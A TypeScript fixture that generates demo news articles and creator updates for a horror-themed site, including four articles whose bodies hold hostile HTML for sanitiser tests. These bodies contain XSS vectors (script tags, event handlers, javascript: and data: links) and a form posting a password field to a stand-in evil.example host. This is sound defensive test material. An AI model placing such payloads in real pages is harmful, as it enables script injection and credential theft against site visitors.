/*
 * Works out a fixed set of news data by arithmetic on ids, with no clock or random numbers, so
 * repeated calls on the same fixture give the same content. The 'demo-users' fixture supplies only
 * the creators; places, subjects and categories come from the lists here, picked by remainder.
 * Articles whose id is in the hostile tables take their title and body from there, and the rest
 * get a generated text. The updates are then built from the same creators, with ids of their own.
 */
import { loadFixture } from './context';

// The demo's news: categories, articles (a few carry hostile HTML for the sanitiser's tests),
// the creator groups with their members' updates. Articles and updates each have a poster of
// their own (`news-<id>`, `update-<id>`).

interface UserSeed {
  id: number;
  username: string;
  name: string;
}

export interface DemoNewsCategory {
  id: number;
  title: string;
}

export interface DemoArticle {
  id: number;
  title: string;
  image: string;
  caption: string;
  type: string;
  creator_id: string;
  user_id: string;
  /**
   * Set, like the other two event fields, only on articles of category 4, and null on the rest.
   */
  event_start_at: string | null;
  event_end_at: string | null;
  event_location: string | null;
  /**
   * References to other rows are strings, while the rows' own ids are numbers, so one side must be
   * converted before the two are compared.
   */
  category_id: string;
  author_name: string;
  editor_name: string;
  illustrator_name: string;
  is_active: number;
  view_count: number;
  created_at: string;
  updated_at: string;
}

export interface DemoCreator {
  id: number;
  name: string;
  logo: string;
}

export interface DemoUpdate {
  id: number;
  title: string;
  image: string;
  caption: string;
  type: string;
  creator_id: string;
  user_id: string;
  event_start_at: string | null;
  event_end_at: string | null;
  event_location: string | null;
  is_active: number;
  created_at: string;
  updated_at: string;
}

const poster = (name: string) => `/media/posters/landscape/${name}.jpg`;
const two = (n: number) => String(n).padStart(2, '0');

/**
 * Articles take their category by position in this list, and newsCatalog treats id 4 as the event
 * category, so adding or moving rows changes which articles are events.
 */
export const NEWS_CATEGORIES: readonly DemoNewsCategory[] = [
  { id: 1, title: 'Legenda Urban' },
  { id: 2, title: 'Kisah Nyata' },
  { id: 3, title: 'Film Horor' },
  { id: 4, title: 'Acara' },
];

/**
 * Picked by id modulo the length: article 1 gets Yogyakarta, and article 9 wraps to Bandung. A new
 * row therefore reshuffles the places of the articles.
 */
const places = [
  'Bandung',
  'Yogyakarta',
  'Surabaya',
  'Medan',
  'Makassar',
  'Semarang',
  'Malang',
  'Bogor',
  'Solo',
];
/**
 * As long as the list of places, so a subject keeps to one place: articles 1 and 10 share both,
 * and only the id in the title tells them apart.
 */
const subjects = [
  'suara dari rumah kosong',
  'penampakan di jembatan tua',
  'lonceng sekolah berbunyi tengah malam',
  'sosok di balik jendela rumah sakit',
  'jejak kaki basah di lorong hotel',
  'boneka yang berpindah tempat',
  'tangisan bayi di kebun bambu',
  'lampu pabrik menyala sendiri',
  'bayangan di stasiun terakhir',
];

/** The id of each article whose body carries hostile HTML, with what it tries. */
export const HOSTILE_ARTICLES: Readonly<Record<number, string>> = {
  33: 'Jejak Skrip di Balik Tirai',
  34: 'Tautan Terlarang dari Kampung Sebelah',
  35: 'Bingkai Asing di Rumah Tua',
  36: 'Gambar yang Mengintai',
};

// Each hostile body calls `__hostileRun` if anything of it runs; the browser tests count the calls.
const hostileBodies: Readonly<Record<number, string>> = {
  33: [
    '<p>Warga menemukan catatan aneh di balik tirai.</p>',
    '<script>window.__hostileRun && window.__hostileRun("script")</script>',
    '<p onclick="__hostileRun(\'onclick\')" onmouseover="__hostileRun(\'onmouseover\')">Ketuk paragraf ini.</p>',
    `<img src='/media/posters/landscape/news-33.jpg' onload="__hostileRun('onload')" onerror="__hostileRun('onerror')">`,
    '<img src="/media/none.jpg" onerror="__hostileRun(\'onerror\')">',
    '<p>Catatan itu kini disimpan di balai desa.</p>',
  ].join(''),
  34: [
    '<p>Sebuah pesan berantai membawa tautan ke kampung sebelah.</p>',
    '<p><a href="javascript:__hostileRun(\'href\')">Buka tautan rahasia</a></p>',
    '<p><a href="JaVaScRiPt:__hostileRun(\'href-case\')">Tautan kedua</a></p>',
    '<p><a href="data:text/html,&lt;script&gt;parent.__hostileRun(\'data\')&lt;/script&gt;">Tautan data</a></p>',
    '<p><a href="https://web.zuvplus.com/faq">Tanya jawab</a> dan <a href="mailto:redaksi@zuvplus.test">surel redaksi</a>.</p>',
  ].join(''),
  35: [
    '<p>Di rumah tua itu terpasang bingkai dari tempat lain.</p>',
    '<iframe src="https://evil.example/frame" onload="__hostileRun(\'iframe\')"></iframe>',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y.swf">',
    '<svg width="10" height="10" onload="__hostileRun(\'svg-onload\')"><script>__hostileRun("svg-script")</script><circle r="4"></circle></svg>',
    '<form action="https://evil.example/steal"><input name="sandi"><button>Kirim</button></form>',
    '<p>Pemilik rumah tidak tahu siapa yang memasangnya.</p>',
  ].join(''),
  36: [
    '<style>body{background:url(https://evil.example/track.png)}</style>',
    '<p style="background-image:url(https://evil.example/pixel.png)">Gambar itu seolah menatap balik.</p>',
    '<div style="width: 10px;"><p>Bingkainya terlalu sempit.</p></div>',
    '<img class="x" src="/media/posters/landscape/news-36.jpg" alt="foto">',
    '<p>Fotografer yang memotretnya menghilang.</p>',
  ].join(''),
};

function articleBody(id: number, place: string, subject: string, creatorLink: boolean): string {
  // The text has to begin with a tag, because postersIn searches a string for pictures only when
  // it starts with '<'. The picture is the article's own poster again.
  const paragraphs = [
    `<p>Warga ${place} ramai membicarakan ${subject}. Beberapa saksi mengaku melihatnya lebih dari sekali.</p>`,
    `<p>Menurut penjaga setempat, kejadian serupa pernah terjadi puluhan tahun lalu.<br>Sejak itu, tidak ada yang berani lewat setelah magrib.</p>`,
    `<img src="${poster(`news-${id}`)}" alt="Suasana ${place}">`,
    `<p>Tim ZUV+ mencoba menelusuri ceritanya. ${creatorLink ? 'Baca juga <a href="https://web.zuvplus.com/faq">panduan kami</a> tentang melaporkan kejadian.' : 'Benarkah itu hantu? Hasilnya akan kami tayangkan pekan depan.'}</p>`,
  ];
  return paragraphs.join('');
}

/** Made afresh on each call. Articles 1..36, newest first by id. */
export function newsCatalog() {
  // Fixture order decides who the creators are: the first three users. At least one is needed,
  // since the loop below reads creator.id for each article.
  const users = loadFixture<UserSeed[]>('demo-users');
  const creators: DemoCreator[] = users.slice(0, 3).map((u) => ({
    id: u.id,
    name: u.name,
    logo: `/media/posters/portrait/member-${u.id}.jpg`,
  }));
  const articles: DemoArticle[] = [];
  for (let id = 1; id <= 36; id++) {
    const place = places[id % places.length]!;
    const subject = subjects[id % subjects.length]!;
    // Counts from id - 1, so article 1 gets category 1, and articles 4, 8 and on to 36 get
    // category 4. The place, subject and creator use the plain id and so start from their second
    // row.
    const category = NEWS_CATEGORIES[(id - 1) % NEWS_CATEGORIES.length]!;
    const creator = creators[id % creators.length]!;
    // Newest first: article 1 is the latest, a day apart each.
    const date = new Date(Date.UTC(2026, 11, 20 - (id - 1), 8 + (id % 10), (id * 7) % 60, 0));
    // Article 1 comes out as 2026-12-20 09:07:00. For article 21 the day is 0, which Date.UTC
    // rolls back to 2026-11-30. The UTC getters match the UTC construction, so the machine's time
    // zone has no effect.
    const stamp = `${date.getUTCFullYear()}-${two(date.getUTCMonth() + 1)}-${two(date.getUTCDate())} ${two(date.getUTCHours())}:${two(date.getUTCMinutes())}:00`;
    // True for the ids divisible by four, the same ones that get an empty author_name below.
    const event = category.id === 4;
    // Title and body are looked up separately, so both hostile tables must list the same ids or an
    // article would mix the two kinds. The view count stays below 24,000 except for article 2,
    // which gets 15,838 + 1,250,000 = 1,265,838 and leads the popular order.
    articles.push({
      id,
      title: HOSTILE_ARTICLES[id] ?? `Kabar seram ${id}: ${subject} di ${place}`,
      image: poster(`news-${id}`),
      caption: hostileBodies[id] ?? articleBody(id, place, subject, id % 3 === 0),
      type: event ? 'event' : 'news',
      creator_id: String(creator.id),
      user_id: String(creator.id),
      event_start_at: event ? stamp : null,
      event_end_at: event ? stamp : null,
      event_location: event ? place : null,
      category_id: String(category.id),
      author_name: id % 4 === 0 ? '' : `Penulis ${creator.name}`,
      editor_name: id % 3 === 0 ? 'Sari Redaksi' : '',
      illustrator_name: id % 5 === 0 ? 'Andi Ilustrasi' : '',
      is_active: 1,
      // Varied counts, so the popular order differs from the newest.
      view_count: ((id * 7919) % 24000) + (id === 2 ? 1_250_000 : 0),
      created_at: stamp,
      updated_at: stamp,
    });
  }
  // Runs on across the creators, so with three of them the ids are 1 to 9 and each names a
  // different poster.
  let updateId = 1;
  const updates: DemoUpdate[] = creators.flatMap((creator, c) =>
    [0, 1, 2].map((n) => {
      const id = updateId++;
      // The first creator's updates fall on the 18th, 17th and 16th, the next one's on the 15th to
      // 13th, the last on the 12th to 10th. Three creators keep the day well above zero; a seventh
      // would reach day 00.
      const stamp = `2026-12-${two(18 - c * 3 - n)} 19:00:00`;
      return {
        id,
        title: `${creator.name}: ${['Jadwal siaran malam Jumat', 'Cerita dari lokasi syuting', 'Temu penggemar di ' + places[id % places.length]][n]}`,
        image: poster(`update-${id}`),
        caption: `<p>Halo semuanya! ${['Siaran berikutnya tayang pukul 21.00.', 'Kami baru pulang dari lokasi yang <b>sangat</b> sunyi.', 'Sampai jumpa di acara <a href="https://web.zuvplus.com/faq">temu penggemar</a>.'][n]}</p><p>Terima kasih sudah menonton.</p>`,
        type: n === 2 ? 'event' : 'update',
        creator_id: String(creator.id),
        user_id: String(creator.id),
        event_start_at: n === 2 ? stamp : null,
        event_end_at: n === 2 ? stamp : null,
        event_location: n === 2 ? places[id % places.length]! : null,
        is_active: 1,
        created_at: stamp,
        updated_at: stamp,
      };
    }),
  );
  // The categories are the shared module constant, not a fresh copy like the other three lists, so
  // they must not be changed through a catalog.
  return { categories: NEWS_CATEGORIES, articles, creators, updates };
}

export type NewsCatalog = ReturnType<typeof newsCatalog>;
